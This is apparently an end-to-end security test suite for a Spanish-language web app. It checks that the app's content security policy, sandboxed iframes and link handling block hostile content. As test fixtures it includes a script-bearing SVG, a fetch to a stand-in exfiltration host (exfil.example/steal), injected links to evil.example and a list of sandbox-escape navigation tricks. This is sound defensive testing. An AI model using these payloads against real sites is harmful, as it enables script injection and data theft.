import type { Frame, Locator, Page } from "playwright-core";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { describe, expect, it, onTestFinished } from "vitest";
import { apiUrl, browserPerTest, control, present } from "./harness";

const app = browserPerTest();
const LONG = { timeout: 15_000 };

// A picture that would run its script if it ever became a document of the app's origin.
const HOSTILE_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>
  try { parent.postMessage("svg-ran", "*"); top.document.title = "pwned"; } catch (e) {}
</script><rect width="10" height="10" fill="red"/></svg>`;
const HOSTILE_URL = "https://pictures.example/hostile.svg";

/** A policy's directives by name, each with its sources. */
function directives(policy: string): Map<string, string[]> {
  const named = policy
    .split(";")
    .map((d) => d.trim().split(/\s+/))
    .filter((words) => words[0])
    .map(([name = "", ...sources]) => [name.toLowerCase(), sources] as const);
  return new Map(named);
}

describe("hostile content", () => {
  it("the built page refuses scripts from other hosts, objects, a <base> and form posts", async () => {
    const { page, context } = await app.open();
    const policy = present(
      await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content"),
      "the built page's policy",
    );
    const sources = directives(policy);
    expect(sources.get("script-src"), "script-src").toContain("'self'");
    // Keywords, hashes and nonces only: no host and no scheme may serve the page a script.
    expect(
      sources.get("script-src")?.filter((source) => !source.startsWith("'")),
      "hosts that may serve scripts",
    ).toEqual([]);
    expect(sources.get("object-src"), "object-src").toEqual(["'none'"]);
    expect(sources.get("base-uri"), "base-uri").toEqual(["'none'"]);
    expect(sources.get("form-action"), "form-action").toEqual(["'none'"]);

    // A script another host would serve: it runs if the policy lets it through.
    await context.route("https://scripts.example/**", (route) =>
      route.fulfill({ contentType: "text/javascript", body: "window.stolen = true;" }),
    );
    const outcome = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener(
            "securitypolicyviolation",
            (e) => resolve(`refused by ${e.violatedDirective}`),
            { once: true },
          );
          const script = document.createElement("script");
          script.src = "https://scripts.example/steal.js";
          script.onload = () => resolve("the script ran");
          document.head.append(script);
        }),
    );
    expect(outcome).toMatch(/^refused by script-src/);
  });

  it("an SVG picture is drawn from its own address, never as a blob: address, and is not cached", async () => {
    const { page, context } = await app.openSignedIn();
    await context.route(HOSTILE_URL, (route) =>
      route.fulfill({
        status: 200,
        contentType: "image/svg+xml",
        headers: { "Access-Control-Allow-Origin": "*" },
        body: HOSTILE_SVG,
      }),
    );
    await control.replaceSection("events", [
      {
        id: 1,
        title: "Evento con imagen hostil",
        image: HOSTILE_URL,
        description: "<p>Una imagen que intenta ejecutar código</p>",
        event_date: "2027-03-01",
        description_with_links: "<p>Una imagen que intenta ejecutar código</p>",
      },
    ]);
    await page.getByRole("tab", { name: "Perfil" }).click();
    await page
      .locator("[data-tab-page]:not([inert])")
      .getByRole("button", { name: "Calendario de eventos" })
      .click();
    const picture = page.locator(`[data-screen-top] img[src="${HOSTILE_URL}"]`);
    await picture.waitFor({ state: "attached", ...LONG });
    expect(await page.locator('[data-screen-top] img[src^="blob:"]').count()).toBe(0);
    const cached = await page.evaluate(async (url) => {
      for (const name of await caches.keys())
        if (await (await caches.open(name)).match(url)) return true;
      return false;
    }, HOSTILE_URL);
    expect(cached).toBe(false);
    expect(await page.title()).not.toBe("pwned");
  });
});

/** The events list with one event whose description is `description`. */
async function openEventWith(page: Page, description: string) {
  await control.replaceSection("events", [
    {
      id: 1,
      title: "Evento con texto hostil",
      image: "",
      description,
      event_date: "2027-03-01",
      description_with_links: description,
    },
  ]);
  await page.getByRole("tab", { name: "Perfil" }).click();
  await page
    .locator("[data-tab-page]:not([inert])")
    .getByRole("button", { name: "Calendario de eventos" })
    .click();
  await page.locator("[data-screen-top] [data-html-view]").first().waitFor(LONG);
  // The card opens the event's page, whose text hands its links to the launcher.
  await page.locator("[data-screen-top] button[aria-labelledby]").first().click();
  const text = shown(page, "Evento con texto hostil").locator("[data-html-view]");
  await text.waitFor(LONG);
  return text;
}

describe("the app's own page", () => {
  it("rich text: no image map, and no link in content moves the app's window", async () => {
    const { page, context } = await app.openSignedIn();
    // What would replace the app: a navigation of its own window.
    const replaced: string[] = [];
    await context.route("https://evil.example/**", (route) => {
      const request = route.request();
      // A new window's first request has no frame yet: it is not the app's.
      const frame = (() => {
        try {
          return request.frame();
        } catch {
          return null;
        }
      })();
      if (request.isNavigationRequest() && frame === page.mainFrame()) replaced.push(request.url());
      return route.fulfill({ status: 200, contentType: "text/html", body: "fuera" });
    });
    const text = await openEventWith(
      page,
      '<p>Mapa</p><img width="100" height="40" src="https://evil.example/p.png" usemap="#user-content-m">' +
        '<map name="user-content-m"><area shape="default" href="https://evil.example/area"></map>',
    );
    expect(await text.locator("map, area, [usemap]").count()).toBe(0);
    // The app's window stays where it is: the address of the screen shown.
    const appAddress = page.url();
    // Whatever reached the page's content: a planted area, a link aimed at the top window.
    await text.evaluate((el) => {
      el.insertAdjacentHTML(
        "beforeend",
        '<img id="m" width="100" height="40" usemap="#p"><map name="p"><area shape="default" href="https://evil.example/planted"></map>' +
          '<a id="t" target="_top" href="https://evil.example/top">top</a>',
      );
    });
    let opened = 0;
    context.on("page", () => opened++);
    await text.locator("#m").click();
    await text.locator("#t").click();
    await text.locator("#t").press("Enter");
    // The link went to the launcher (a window of its own); the app stayed.
    await expect.poll(() => opened, LONG).toBe(2);
    expect(page.url()).toBe(appAddress);
    expect(replaced).toEqual([]);
    await page.getByRole("button", { name: "Atrás" }).click();
    await page.locator("[data-screen-top] button[aria-labelledby]").first().click();
    await shown(page, "Evento con texto hostil").waitFor(LONG);
  });

  it("the policy runs only the build's scripts and sends data only to the backend", async () => {
    const { page } = await app.open();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute("content");
    expect(policy).not.toContain("unsafe-inline'; script");
    expect(/script-src ([^;]*)/.exec(policy ?? "")?.[1]).not.toContain("unsafe-inline");
    const outcome = await page.evaluate(async () => {
      const violated: string[] = [];
      document.addEventListener("securitypolicyviolation", (e) =>
        violated.push(e.effectiveDirective),
      );
      const w = window as unknown as Record<string, unknown>;
      const script = document.createElement("script");
      script.textContent = "window.inlineRan = true";
      document.body.append(script);
      const img = document.createElement("img");
      img.setAttribute("onerror", "window.handlerRan = true");
      img.src = "data:,x";
      document.body.append(img);
      const sent = await fetch("https://exfil.example/steal").then(
        () => "sent",
        () => "refused",
      );
      await new Promise((r) => setTimeout(r, 50));
      return { inline: w.inlineRan, handler: w.handlerRan, sent, violated };
    });
    expect(outcome.inline).toBeUndefined();
    expect(outcome.handler).toBeUndefined();
    expect(outcome.sent).toBe("refused");
    expect(outcome.violated).toEqual(
      expect.arrayContaining(["script-src-elem", "script-src-attr", "connect-src"]),
    );
  });
});

/** The shown screen (the ones below it stay mounted, hidden). */
const shown = (page: Page, name: string) => page.getByRole("main", { name, exact: true });

/** Open Box with its list on screen; its cards are those the backend holds now. */
async function openOpenBox(page: Page) {
  await page.getByRole("tab", { name: "Comparte" }).click();
  await page.getByRole("button", { name: "Open Box y Maximiza" }).click(LONG);
  const list = shown(page, "Open Box");
  await list.locator("[data-card-id]").first().waitFor(LONG);
  return list;
}

/** Opens the card and answers with the document inside its embedded page. */
async function openCard(page: Page, list: Locator, id: number, title: string): Promise<Frame> {
  await list.locator(`[data-card-id='${id}']`).click();
  const frame = shown(page, title).locator("iframe").first();
  await frame.waitFor(LONG);
  const doc = (await (await frame.elementHandle()).contentFrame())!;
  await doc.locator("#go").waitFor(LONG);
  return doc;
}

async function card(fields: {
  id: number;
  title: string;
  video: string | null;
  description: string;
}) {
  const [first] = await control.section("openBox");
  await control.replaceSection("openBox", [{ ...first, ...fields }]);
}

const WATCH = "https://www.youtube.com/watch?v=escape";

describe("hostile embedded pages", () => {
  it("an embedded page runs in its own document, named and in the member's language", async () => {
    const { page } = await app.openSignedIn();
    await card({
      id: 804,
      title: "Página con guion",
      video: null,
      description:
        '<button id="go">ir</button><script>document.getElementById("go").textContent = "corrió"; document.title = "";</script>',
    });
    const list = await openOpenBox(page);
    await list.locator("[data-card-id='804']").click();
    const frame = shown(page, "Página con guion").locator("iframe").first();
    await frame.waitFor(LONG);
    const doc = (await (await frame.elementHandle()).contentFrame())!;
    await doc.getByText("corrió").waitFor(LONG);
    expect(doc.url()).toBe(new URL("/embedded.html", page.url()).href);
    // The page emptied its own title: the screen's names it.
    await expect.poll(() => doc.title(), LONG).toBe("Página con guion");
    expect(await doc.evaluate(() => [origin, document.documentElement.lang])).toEqual([
      "null",
      "es",
    ]);
    await page.getByRole("button", { name: "Atrás" }).click();
    await list.locator("[data-card-id='804']").waitFor(LONG);
  });

  it("a player that opens the app's own address opens nothing", async () => {
    const { page, context } = await app.openSignedIn();
    const appAddress = page.url();
    const player = `${apiUrl()}/embed/hostile`;
    await context.route(player, (route) =>
      route.fulfill({
        status: 200,
        contentType: "text/html",
        body: `<button id="go" onclick="document.title = String(window.open('${appAddress}', '_blank'))">abrir</button>`,
      }),
    );
    let popups = 0;
    context.on("page", () => popups++);
    await card({ id: 801, title: "Reproductor hostil", video: player, description: "<p>x</p>" });
    const list = await openOpenBox(page);
    await list.locator("[data-card-id='801']").click();
    await expect.poll(() => page.frames().some((f) => f.url() === player), LONG).toBe(true);
    const frame = page.frames().find((f) => f.url() === player)!;
    // The app's window stays where it is: the address of the screen shown.
    const shown = page.url();

    // The embedded page's sandbox grants no popups, to its players neither.
    await frame.locator("#go").click();
    await expect.poll(() => frame.title(), LONG).toBe("null");
    expect(popups).toBe(0);

    expect(page.url()).toBe(shown);
    await page.getByRole("button", { name: "Atrás" }).click();
    await list.locator("[data-card-id='801']").waitFor(LONG);
  });

  it("the app framed by another page does not start, so it reads nothing of the member's", async () => {
    const { page, context } = await app.openSignedIn();
    const appAddress = page.url();
    // A real host: the browser keeps pages it cannot place on the network from framing
    // loopback ones, which would hide what the app itself does.
    const framerHost = createServer((_req, res) => {
      res.setHeader("Content-Type", "text/html");
      res.end(`<iframe src="${appAddress}"></iframe>`);
    });
    await new Promise<void>((resolve) => framerHost.listen(0, "127.0.0.1", resolve));
    const framer = `http://127.0.0.1:${(framerHost.address() as AddressInfo).port}/`;
    onTestFinished(() => void framerHost.close());
    const other = await context.newPage();
    const refused = other.waitForEvent("console", {
      predicate: (m) => m.text() === "start-up refused: not the app's own window",
      ...LONG,
    });
    await other.goto(framer);
    await refused;
    const framed = other.frames().find((f) => f.url() === appAddress)!;
    expect(await framed.evaluate(() => document.getElementById("root")!.childElementCount)).toBe(0);
    await other.close();
    // The member's own window is unaffected.
    await page.getByRole("tab", { name: "Comparte" }).click();
    await page.getByTestId("share-hub").waitFor(LONG);
  });

  // Each route runs in a fresh page from a tap on its button. A refused link reports
  // through its page; an address the page assigns cannot be refused from inside the
  // page: the app page's policy lets its frames load only the embedded document.
  const click = (target: string) =>
    `var e = new MouseEvent("click", { bubbles: true, cancelable: true, composed: true });` +
    `${target}.dispatchEvent(e); document.title = e.defaultPrevented ? "refused" : "passed";`;
  const routes: [string, string, string, "refused" | "blocked" | "nothing"][] = [
    ["a link", `<a id="l" href="${WATCH}">ver</a>`, click("l"), "refused"],
    ["a link's inner text", `<a href="${WATCH}"><b id="b">ver</b></a>`, click("b"), "refused"],
    [
      "a link to a new window",
      `<a id="l" target="_blank" href="${WATCH}">ver</a>`,
      click("l"),
      "refused",
    ],
    [
      "a middle click",
      `<a id="l" href="${WATCH}">ver</a>`,
      `var e = new MouseEvent("auxclick", { bubbles: true, cancelable: true, button: 1 }); l.dispatchEvent(e); document.title = e.defaultPrevented ? "refused" : "passed";`,
      "refused",
    ],
    [
      "an SVG link",
      `<svg><a href="${WATCH}"><text id="t" y="10">ver</text></a></svg>`,
      click("t"),
      "refused",
    ],
    [
      "a link in an open shadow root",
      '<div id="h"></div>',
      `h.attachShadow({ mode: "open" }).innerHTML = '<a href="${WATCH}">ver</a>'; ${click("h.shadowRoot.firstChild")}`,
      "refused",
    ],
    [
      "a page that disarms preventDefault",
      `<a id="l" href="${WATCH}">ver</a>`,
      `Event.prototype.preventDefault = function () {}; ${click("l")}`,
      "refused",
    ],
    [
      "window.open",
      "",
      `document.title = window.open("${WATCH}") === null ? "refused" : "passed";`,
      "refused",
    ],
    ["location.href", "", `location.href = "${WATCH}";`, "blocked"],
    ["location.replace", "", `location.replace("${WATCH}");`, "blocked"],
    [
      "a meta refresh",
      "",
      `var m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0;url=${WATCH}"; document.head.append(m);`,
      "blocked",
    ],
    [
      "a link in a closed shadow root",
      '<div id="h"></div>',
      `var r = h.attachShadow({ mode: "closed" }); r.innerHTML = '<a href="${WATCH}">ver</a>'; ${click("r.firstChild")}`,
      "blocked",
    ],
    [
      "window.open of the mobile site",
      "",
      `document.title = window.open("https://m.youtube.com/watch?v=1") === null ? "refused" : "passed";`,
      "refused",
    ],
    [
      "a link to the short host",
      '<a id="l" href="https://youtu.be/1">ver</a>',
      "l.click();",
      "blocked",
    ],
    [
      "a link to the mobile site in a new window",
      '<a id="l" target="_blank" href="https://m.youtube.com/watch?v=1">ver</a>',
      "l.click();",
      "nothing",
    ],
  ];

  it("the video site's pages: the routes a page can take, and where each ends", async () => {
    const { page, context } = await app.openSignedIn();
    const reached: { url: string; top: boolean }[] = [];
    await context.route(/^https:\/\/(www\.youtube\.com|m\.youtube\.com|youtu\.be)\//, (route) => {
      reached.push({
        url: route.request().url(),
        top: route.request().frame() === page.mainFrame(),
      });
      // As the site itself does: its pages refuse to be framed.
      return route.fulfill({
        status: 200,
        contentType: "text/html",
        headers: { "X-Frame-Options": "SAMEORIGIN" },
        body: "",
      });
    });
    let popups = 0;
    context.on("page", () => popups++);
    await card({ id: 803, title: "Página hostil", video: null, description: "<p>x</p>" });
    const list = await openOpenBox(page);
    // What the app page's policy keeps out of its frames.
    await page.evaluate(() => {
      const blocked: string[] = [];
      Object.assign(window, { blocked });
      document.addEventListener("securitypolicyviolation", (e) => blocked.push(e.blockedURI));
    });
    const blockedCount = () =>
      page.evaluate(() => (window as unknown as { blocked: string[] }).blocked.length);
    // The app's window stays where it is: the address of the screen shown.
    const appAddress = page.url();
    const outcomes: Record<string, string> = {};
    for (const [name, body, script, end] of routes) {
      await card({
        id: 803,
        title: "Página hostil",
        video: null,
        description: `${body}<button id="go" onclick="go()">ir</button><script>function go() { ${script} }</script>`,
      });
      const doc = await openCard(page, list, 803, "Página hostil");
      reached.length = 0;
      const blockedBefore = await blockedCount();
      await doc.locator("#go").click();
      const outcome = async () => {
        if (reached.length > 0) return "in the frame";
        if ((await blockedCount()) > blockedBefore) return "blocked";
        return doc.title().catch(() => "");
      };
      if (end === "nothing") {
        // A click that would open a window: the sandbox opens none; wait for the browser to have tried.
        await doc.evaluate(() => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0))));
        outcomes[name] = popups === 0 && reached.length === 0 ? "nothing" : await outcome();
      } else {
        await expect
          .poll(async () => /^(refused|passed|blocked|in the frame)$/.test(await outcome()), LONG)
          .toBe(true);
        outcomes[name] = await outcome();
      }
      expect(reached.every((r) => !r.top)).toBe(true);
      expect(page.url()).toBe(appAddress);
      await page.getByRole("button", { name: "Atrás" }).click();
      await list.locator("[data-card-id='803']").waitFor(LONG);
    }
    expect(outcomes).toEqual(Object.fromEntries(routes.map(([name, , , end]) => [name, end])));
    expect(popups).toBe(0);
  });
});
